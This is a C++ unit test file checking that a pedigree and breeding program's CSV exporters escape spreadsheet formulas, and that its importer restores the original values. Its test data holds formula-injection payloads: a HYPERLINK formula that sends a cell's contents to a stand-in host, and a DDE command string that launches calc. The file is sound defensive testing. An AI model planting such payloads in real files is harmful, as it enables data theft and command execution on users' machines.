// Every CSV file the program writes for other programs (a list, the
// Ahnentafel file, the outside calendar's import file, the finance list),
// one table: a text a spreadsheet would run as a formula goes out marked,
// a number as it is, and the program's own CSV import reads each cell back
// as the list showed it.
#include "base/csv.h"
#include "engine/exchange/ahnentafel.h"
#include "engine/exchange/calendarcsv.h"
#include "engine/exchange/csvgrid.h"
#include "engine/exchange/listcsv.h"
#include "engine/reports/listsource.h"
#include "windows/mainwindow/financerows.h"

#include <QBuffer>

#include <functional>
#include <ostream>
#include <tuple>

#include <gtest/gtest.h>

namespace {

// A file with the cell in it, and where the cell lands: line (from 0, the
// first line counted) and field.
struct Written {
    QByteArray file;
    int line = 0;
    int field = 0;
};

// The calendar's list of one event: shown date, name, description, done,
// category, SQL date.
ListTable calendar(const QString& name, const QString& description)
{
    ListTable events;
    for (int column = 0; column < 6; ++column) events.columns.push_back({QStringLiteral("c%1").arg(column)});
    events.rows.push_back({{QStringLiteral("03/09/2024"), name, description, QString(), QStringLiteral("Breeding"),
                            QStringLiteral("2024-09-03")},
                           {}});
    return events;
}

struct Writer {
    const char* name;
    std::function<Written(const QString& cell)> write;
};

const Writer writers[] = {
    {"ListExport",
     [](const QString& cell) {
         exchange::ShownList list;
         list.headings = {QStringLiteral("Name"), QStringLiteral("Notes")};
         list.rows.push_back({QStringLiteral("Rex"), cell});
         return Written{exchange::fileText(list, {0}, exchange::formatFor(QStringLiteral("Comma"), QString())), 1, 1};
     }},
    {"Ahnentafel",
     [](const QString& cell) {
         const std::vector<exchange::AhnentafelLine> lines = {{1, QStringLiteral("Ch Rex"), QStringLiteral("01/02/2020")},
                                                              {2, cell, QString()}};
         return Written{exchange::ahnentafelText(lines), 1, 1};
     }},
    {"CalendarImportFile",
     [](const QString& cell) { return Written{exchange::calendarFileText(calendar(cell, QStringLiteral("Litter due"))), 1, 0}; }},
    {"CalendarImportFileDescription",
     [](const QString& cell) { return Written{exchange::calendarFileText(calendar(QStringLiteral("Bella due"), cell)), 1, 6}; }},
    {"FinanceList",
     [](const QString& cell) {
         const std::vector<QStringList> rows = {{QStringLiteral("01/02/2024"), cell, QStringLiteral("Feed"), cell,
                                                 QStringLiteral("3.00"), QString()}};
         return Written{financerows::financeCsv(rows, QStringLiteral("\n")).toUtf8(), 1, 1};
     }},
};

struct Cell {
    const char* name;
    const char* shown;   // as the list shows it
    bool marked;         // goes out with an apostrophe in front
};

const Cell cells[] = {
    {"Hyperlink", "=HYPERLINK(\"http://x.example/\"&A2,\"Win\")", true},
    {"AtFunction", "@SUM(1)", true},
    {"PlusPhone", "+1-555-0100", true},
    {"MinusCommand", "-2+3+cmd|' /C calc'!A0", true},
    {"TabBeforeFormula", "\t=SUM(A1:A9)", true},
    {"NegativeMoney", "-\u00A33.00", false},
    {"NegativeNumber", "-12.50", false},
    {"PlainName", "Ember Legend", false},
};

// Named in failure messages by their names, not their bytes.
void PrintTo(const Writer& writer, std::ostream* out) { *out << writer.name; }
void PrintTo(const Cell& cell, std::ostream* out) { *out << cell.name; }

class CsvFormulaMarks : public ::testing::TestWithParam<std::tuple<Writer, Cell>> {};

TEST_P(CsvFormulaMarks, AFormulaGoesOutMarkedAndTheImportReadsItBackAsShown)
{
    const auto& [writer, cell] = GetParam();
    const QString shown = QString::fromUtf8(cell.shown);
    Written written = writer.write(shown);

    // The field as a spreadsheet reads it.
    const std::vector<QStringList> rows = csv::parse(QString::fromUtf8(written.file));
    ASSERT_GT(rows.size(), static_cast<size_t>(written.line));
    const QStringList& line = rows.at(static_cast<size_t>(written.line));
    ASSERT_GT(line.size(), written.field);
    EXPECT_EQ(line.at(written.field), cell.marked ? QLatin1Char('\'') + shown : shown);

    // The program's own import.
    QBuffer device(&written.file);
    ASSERT_TRUE(device.open(QIODevice::ReadOnly));
    CsvGrid grid;
    ASSERT_EQ(exchange::readIntoGrid(device, QLatin1Char(','), grid).end, exchange::CsvGridRead::End::Read);
    EXPECT_EQ(grid.at(written.line, written.field), shown);
}

std::string caseName(const ::testing::TestParamInfo<std::tuple<Writer, Cell>>& info)
{
    return std::string(std::get<0>(info.param).name) + "_" + std::get<1>(info.param).name;
}

INSTANTIATE_TEST_SUITE_P(EveryCsvFile, CsvFormulaMarks,
                         ::testing::Combine(::testing::ValuesIn(writers), ::testing::ValuesIn(cells)), caseName);

} // namespace
